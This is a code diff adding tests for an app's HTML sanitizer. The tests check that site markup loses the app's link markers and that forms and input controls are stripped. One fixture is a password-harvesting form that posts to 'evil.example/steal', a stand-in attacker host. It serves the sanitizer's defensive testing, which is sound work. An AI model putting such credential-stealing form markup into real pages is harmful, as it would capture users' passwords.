@@ -127,3 +127,42 @@ describe('site picture paths', () => {
     );
   });
 });
+
+describe('site markup cannot steer the app`s own controls', () => {
+  const sanitized = async (html: string): Promise<string> => {
+    const { sanitize } = await fresh();
+    await sanitize.loadSanitizer();
+    return sanitize.sanitizeHtml(html);
+  };
+
+  it.each([
+    [
+      'a preset mark of a link already rewritten to open outside',
+      '<a href="tel:+5511999999999" data-link="external">Ligue</a>',
+      '<a href="tel:+5511999999999">Ligue</a>',
+    ],
+    [
+      'a preset mark of a link that opens outside',
+      '<a href="sms:+5511999999999" data-external="">SMS</a>',
+      '<a href="sms:+5511999999999">SMS</a>',
+    ],
+    [
+      'a form posting elsewhere, with its controls',
+      '<form action="https://evil.example/steal" method="post"><p>Senha:</p><input name="senha" type="password"><button formaction="https://evil.example/x">Entrar</button></form>',
+      '<p>Senha:</p>Entrar',
+    ],
+    [
+      'loose controls',
+      '<textarea>a</textarea><select><option>b</option></select><input type="image" src="x.png"><output>c</output>',
+      'abc',
+    ],
+  ])('%s goes', async (_name, html, expected) => {
+    expect(await sanitized(html)).toBe(expected);
+  });
+
+  it('keeps the markers the site is meant to send', async () => {
+    const html =
+      '<a href="#" data-action="like" data-emailid="5">Curtir</a><a href="#" data-action="app_share" data-medium="corpo">App</a><a href="#" data-toggle="modal" data-target="#modal-settings">Avisos</a>';
+    expect(await sanitized(html)).toBe(html);
+  });
+});
